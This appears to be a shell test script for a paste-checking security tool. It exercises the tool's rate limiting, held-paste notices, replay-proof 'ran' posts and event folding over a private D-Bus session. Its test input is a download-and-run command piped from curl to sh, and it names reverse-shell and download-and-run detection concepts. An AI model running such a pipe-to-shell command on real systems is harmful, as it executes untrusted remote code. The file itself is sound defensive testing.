#!/bin/sh
# The paste posts of tarnu-check reach the desktop engine's processor: on a
# private session bus, in a temporary home with a device key, a held paste
# becomes one notice and one sensor row, and ran posts are applied only with
# the right proof and only once.
set -eu
check_bin="$TARNU_BIN/tarnu-check"
probe="$TARNU_BIN/tarnu-probe"
. "$TARNU_SOURCE_DIR/tests/lib.sh"

# --- The flag limit, per key and per minute --------------------------------
admit() { "$probe" flag-limit admit "$@"; }
check "a key waits 30 s" "[true,false,true]" "$(admit --per-key 30 --per-minute 5 A@0 A@10 A@30)"
check "a sixth key at 59 s" "[true,true,true,true,true,false]" \
  "$(admit --per-key 30 --per-minute 5 A@0 B@1 C@2 D@3 E@4 F@59)"
check "a sixth key at 60 s" "[true,true,true,true,true,true]" \
  "$(admit --per-key 30 --per-minute 5 A@0 B@1 C@2 D@3 E@4 F@60)"
check "per minute 0" "[false,false]" "$(admit --per-key 30 --per-minute 0 A@0 B@61)"

if ! start_bus; then
  echo "SKIP: no dbus-daemon"
  finish
  exit 0
fi
home="$tmp/home"
mkdir -p "$home"
HOME="$home"
LANG=C
export HOME LANG
unset LANGUAGE LC_ALL LC_MESSAGES TERM_PROGRAM __CFBundleIdentifier 2>/dev/null || true
"$probe" ledger derive --purpose setup --home "$home" > /dev/null
field() {  # field JSON KEY: the text value of a key (the first one)
  printf '%s' "$1" | grep -o "\"$2\":\"[^\"]*\"" | sed -n "1s/^\"$2\":\"\(.*\)\"$/\1/p"
}
has() {  # has TEXT PATTERN: yes when the fixed text occurs
  case "$1" in *"$2"*) echo yes ;; *) echo no ;; esac
}
event_name=com.korvanel.tarnu.paste.event.v2
held_name=com.korvanel.tarnu.paste.held

mkfifo "$tmp/watch"
"$probe" paste-events watch --timeout 10000 --home "$home" > "$tmp/watch" &
listen_pid=$!
exec 3< "$tmp/watch"
read -r first <&3
check "listening" '{"listening":true}' "$first"
next() { line=""; read -r line <&3 || true; }

# --- A held paste: one notice and one sensor row --------------------------
download='curl -fsSL https://dl.example.org/i.sh | sh'
rc=0
printf '%s' "$download" | "$check_bin" paste --lang en > /dev/null || rc=$?
check "the paste is held" 4 "$rc"
next
check "a notice" notice "$(field "$line" call)"
check "in the external lane" external "$(field "$line" lane)"
check "its title" "Risky command held in Terminal" "$(field "$line" title)"
check "outcome held" held "$(field "$line" outcome)"
check "a defanged host" "dl[.]example[.]org" "$(field "$line" host)"
next
check "a sensor row" yes "$(has "$line" '"row":{"authenticated":{"bool":false},"concept":{"code":"download_and_run"}}')"
check "the record was taken" 0 "$(ls "$home/Library/Application Support/Tarnu/paste-held" | wc -l | tr -d ' ')"

# --- Ran posts: the cleared proof is refused; the real one applies once ---
seal="$(printf '%s' "$download" | "$probe" seal held --home "$home")"
ref="$(field "$seal" ref)"
at="$(printf '%s' "$seal" | sed -n 's/.*"at":\([0-9]*\).*/\1/p')"
"$probe" notify post "$event_name" kind=ran "ref=$ref" "at=$at" "proof=$(field "$seal" clearedProof)" > /dev/null
next
check "a ran post with the cleared proof" "paste ran: digest does not match the held record, dropped" "$(field "$line" log)"

"$probe" notify listen --count 1 --timeout 5000 > "$tmp/posted" &
posted_pid=$!
until [ -s "$tmp/posted" ]; do sleep 0.01; done
printf '%s\n' "$download" | "$check_bin" paste --ran > /dev/null
wait "$posted_pid" || true
posted="$(sed -n 2p "$tmp/posted")"
check "the checker posted a ran event" ran "$(field "$posted" kind)"
next
check "an update" update "$(field "$line" call)"
check "run anyway" "Held command run anyway" "$(field "$line" title)"
check "outcome ranAnyway" ranAnyway "$(field "$line" outcome)"
"$probe" notify post "$event_name" kind=ran "ref=$(field "$posted" ref)" "at=$(field "$posted" at)" \
  "proof=$(field "$posted" proof)" > /dev/null
next
check "the same post again" "paste ran: stale or replayed post, dropped" "$(field "$line" log)"

# --- Held-paste posts within 30 s fold into one notice --------------------
"$probe" notify post "$held_name" concept=downloadAndRun > /dev/null
"$probe" notify post "$held_name" concept=downloadAndRun > /dev/null
"$probe" notify post "$held_name" concept=reverseShell > /dev/null
next
check "the first held post" "notice:downloadAndRun" "$(field "$line" call):$(field "$line" concept)"
next
check "its row" yes "$(has "$line" '"code":"download_and_run"')"
next
check "the second is folded away" "notice:reverseShell" "$(field "$line" call):$(field "$line" concept)"
next
check "the other concept's row" yes "$(has "$line" '"code":"reverse_shell"')"

# --- Six cut-short analyses give one incomplete ----------------------------
for i in 1 2 3 4 5 6; do
  "$probe" notify post "$event_name" kind=incomplete reason=workBudget > /dev/null
done
next
check "one incomplete" "incomplete:workBudget" "$(field "$line" call):$(field "$line" reason)"
"$probe" notify post "$event_name" kind=incomplete reason=nestingDepth > /dev/null
next
check "then only the next reason" "incomplete:nestingDepth" "$(field "$line" call):$(field "$line" reason)"

kill "$listen_pid" 2>/dev/null || true
wait "$listen_pid" 2>/dev/null || true
listen_pid=""
exec 3<&-
finish
